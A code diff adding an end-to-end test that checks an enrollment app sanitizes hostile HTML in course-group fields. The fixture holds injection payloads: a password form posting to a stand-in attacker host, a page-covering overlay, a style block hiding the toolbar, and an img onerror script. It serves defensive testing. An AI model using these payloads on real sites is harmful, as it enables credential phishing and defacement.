@@ -57,6 +57,65 @@ describe('enrollment replies', () => {
     expect(border).toBe(state === 'reached' ? 'rgb(76, 175, 80)' : 'rgb(33, 150, 243)');
   });
 
+  it('draws a group whose texts carry a style sheet and a form inside its card, the app untouched', async () => {
+    const { page, portal } = app;
+    const hostile = {
+      num_grupo: '01',
+      nom_docente: 'Ana <b>Ruiz</b>',
+      des_hora:
+        'Lunes 7-9<br><form action="https://evil.example/"><input type="password" name="clave" aria-label="Clave">' +
+        '<button>Entrar</button></form><div style="position:fixed;inset:0;z-index:99999;background:#000">x</div>',
+      nom_sede:
+        'Aula 1<style>ion-app{filter:invert(1)} ion-toolbar{display:none}</style><img src=x onerror="window.__ran=1">',
+      num_cupo: 3,
+      ind_mat_temporal: false,
+      cod_unidad: 'ISC',
+      cod_pensum: '2019',
+      cod_materia: 'ISC505',
+      cod_periodo: PERIOD,
+    };
+    const look = () =>
+      page.evaluate(() => {
+        const shown = [...document.querySelectorAll('.ion-page:not(.ion-page-hidden)')].pop();
+        const toolbar = shown?.querySelector('ion-toolbar');
+        const back = shown?.querySelector('ion-back-button');
+        return {
+          filter: getComputedStyle(document.querySelector('ion-app') as Element).filter,
+          toolbar: toolbar ? getComputedStyle(toolbar).display : null,
+          backShown: back ? back.getBoundingClientRect().width > 0 : false,
+        };
+      });
+    await openPrograms(page);
+    const before = await look();
+    portal.faults.add({ match: 'subjectGroups', body: 'json', json: { response: [hostile] }, times: 1 });
+    await top(page).getByTestId('programa-card').filter({ hasText: ISC }).click();
+    await top(page).getByTestId('materia-card').first().click();
+    const card = top(page).getByTestId('grupo-card');
+    await card.waitFor();
+    await expect.poll(() => card.innerText()).toContain('Aula 1');
+    expect(await card.innerText()).toContain('Lunes 7-9');
+    expect(await look()).toEqual({ ...before, backShown: true });
+    expect(before.filter).toBe('none');
+    expect(before.toolbar).not.toBe('none');
+    const leftovers = await page.evaluate(() => ({
+      styles: document.querySelectorAll('.grupo-html style, .grupo-html form, .grupo-html input').length,
+      ran: (window as unknown as { __ran?: number }).__ran !== undefined,
+    }));
+    expect(leftovers).toEqual({ styles: 0, ran: false });
+    // The fixed box in the timetable is held inside its card, not laid over the app.
+    const cardBox = await card.boundingBox();
+    const overlay = await card.getByText('x', { exact: true }).boundingBox();
+    expect(cardBox && overlay).toBeTruthy();
+    if (cardBox && overlay) {
+      expect(overlay.y).toBeGreaterThanOrEqual(cardBox.y);
+      expect(overlay.y + overlay.height).toBeLessThanOrEqual(cardBox.y + cardBox.height + 0.5);
+      expect(overlay.width).toBeLessThanOrEqual(cardBox.width);
+    }
+    // The back arrow on top still works.
+    await top(page).getByRole('button', { name: 'Atrás' }).click();
+    await top(page).getByTestId('materia-card').first().waitFor();
+  });
+
   it('opens the portal itself from the closing hint', async () => {
     const { page, portal } = app;
     await offerWith(page, { response: [SUBJECT], tot_uni_matriculadas: 18, max_uni_matricular: 18 }, portal);
